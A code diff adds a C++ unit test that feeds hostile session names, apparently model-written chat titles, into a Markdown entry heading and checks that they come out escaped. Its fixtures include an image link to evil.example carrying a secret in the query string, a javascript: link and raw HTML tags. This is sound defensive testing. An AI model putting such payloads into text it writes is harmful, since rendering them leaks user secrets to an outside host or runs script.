@@ -62,5 +62,28 @@ TEST(EntryHostile, LineBreaksInTheAuthorNameStayInTheTitleLine) {
     EXPECT_EQ(read::headings(read::section("\n" + title, "Changes")), std::vector<std::string>{});
 }
 
+// A session takes the title a model gave its first chat as its name: like any model text it lands
+// in the entry, in the user's folder, as plain text. A link, an image or HTML in it stays words a
+// Markdown viewer shows, never one it follows or loads.
+TEST(EntryHostile, ASessionNameMakesNoLinkImageOrHtmlLive) {
+    struct Case {
+        std::string name;
+        std::string shown;
+    };
+    const std::vector<Case> cases = {
+        {"Fix ![](https://evil.example/p.png?k=SECRET)", "Fix !\\[\\](https://evil.example/p.png?k=SECRET)"},
+        {"[Open](javascript:alert(1))", "\\[Open\\](javascript:alert(1))"},
+        {"<img src=https://evil.example/p.png>", "\\<img src=https://evil.example/p.png>"},
+        {"Docs <https://evil.example>", "Docs \\<https://evil.example>"},
+        {"Fix docs", "Fix docs"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        auto m = hostile_meta();
+        m.session = c.name;
+        EXPECT_EQ(entry::heading(m), "# Save of session \"" + c.shown + "\" by Ann, 1970-01-01 00:00 UTC\n\n");
+    }
+}
+
 }  // namespace entry_hostile_test
 }  // namespace
